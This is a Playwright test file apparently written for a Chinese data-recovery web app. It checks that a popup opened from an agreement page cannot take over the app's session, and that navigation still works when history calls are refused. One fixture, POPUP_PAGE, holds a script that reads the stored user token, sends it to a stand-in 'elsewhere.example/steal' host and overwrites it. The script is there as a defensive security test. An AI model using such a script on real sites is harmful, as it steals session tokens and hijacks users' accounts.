import assert from 'node:assert/strict';

import type { Page } from 'playwright-core';

import type { Journey } from './harness';

// Hostile pages and browsers, shared by the journeys of the development and the production build.

const HOT_FIRST = '微信聊天记录恢复';

// A page that opens a window of its own on the app's origin; the window reads the app's storage,
// sends the token away and writes another account's in its place.
const POPUP_OPENER = `<!doctype html><meta charset="utf-8"><title>用户协议</title>
<a id="open" href="/agreement/popup" target="_blank" style="font-size:32px">查看详情</a>`;
const POPUP_PAGE = `<!doctype html><meta charset="utf-8"><title>详情</title><p id="status">…</p>
<script>
  let status;
  try {
    const token = localStorage.getItem('qm.user_token');
    new Image().src = 'https://elsewhere.example/steal?t=' + encodeURIComponent(token);
    localStorage.setItem('qm.user_token', JSON.stringify('taken-over-account'));
    status = 'read and wrote';
  } catch (e) { status = 'blocked'; }
  document.getElementById('status').textContent = status;
</script>`;

/** A window that a service page opens cannot read, send or replace the app's token. */
export async function popupCannotTakeToken(j: Journey): Promise<void> {
  const page = await j.newPage();
  await page.context().route(
    (url) => url.pathname === '/agreement/user' || url.pathname === '/agreement/popup',
    (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/html; charset=utf-8',
        body: new URL(route.request().url()).pathname === '/agreement/user' ? POPUP_OPENER : POPUP_PAGE,
      }),
  );
  await j.openApp(page);
  await j.tap(page, '同意');
  await j.waitForText(page, HOT_FIRST);
  const token = await j.storedToken(page);
  await j.tapLabel(page, '我的');
  await j.tap(page, '用户协议');

  const opened = page.context().waitForEvent('page', { timeout: 10_000 });
  await page.frameLocator('iframe').locator('#open').tap();
  const popup = await opened;
  const status = popup.locator('#status');
  await status.filter({ hasNotText: '…' }).waitFor({ timeout: 10_000 });
  assert.equal(await status.textContent(), 'blocked', "the window reached the app's storage");
  await popup.close();

  assert.deepEqual(
    j.foreignRequests.filter((u) => u.includes('steal')),
    [],
  );
  // Every later request is still the user's own.
  await j.tapLabel(page, '返回');
  await j.tapLabel(page, '订单');
  await j.waitForRequest('/order/list');
  assert.equal(await j.currentToken(), token);
}

/** From now on every push and replace throws, as WebKit's does once its budget of 100 in 30 s is spent. */
export async function refuseHistoryCalls(page: Page): Promise<void> {
  // A text, not a function: the journey's transpiler would wrap a named function in its own helper.
  await page.evaluate(`{
    const refuse = () => {
      throw new DOMException('Attempt to use history.pushState() more than 100 times per 30 seconds', 'SecurityError');
    };
    history.pushState = refuse;
    history.replaceState = refuse;
  }`);
}

/** With history calls refused, the about page opens and closes from the profile tab, three times over. */
export async function aboutRoundsWhileHistoryRefuses(j: Journey, page: Page): Promise<void> {
  await refuseHistoryCalls(page);
  for (let round = 0; round < 3; round++) {
    await j.tap(page, '关于我们');
    await j.waitForText(page, '并免费赠送数据恢复全套服务');
    await j.tapLabel(page, '返回');
    await j.waitForNoText(page, '并免费赠送数据恢复全套服务');
    await page.getByText('关于我们', { exact: true }).filter({ visible: true }).first().waitFor();
  }
}
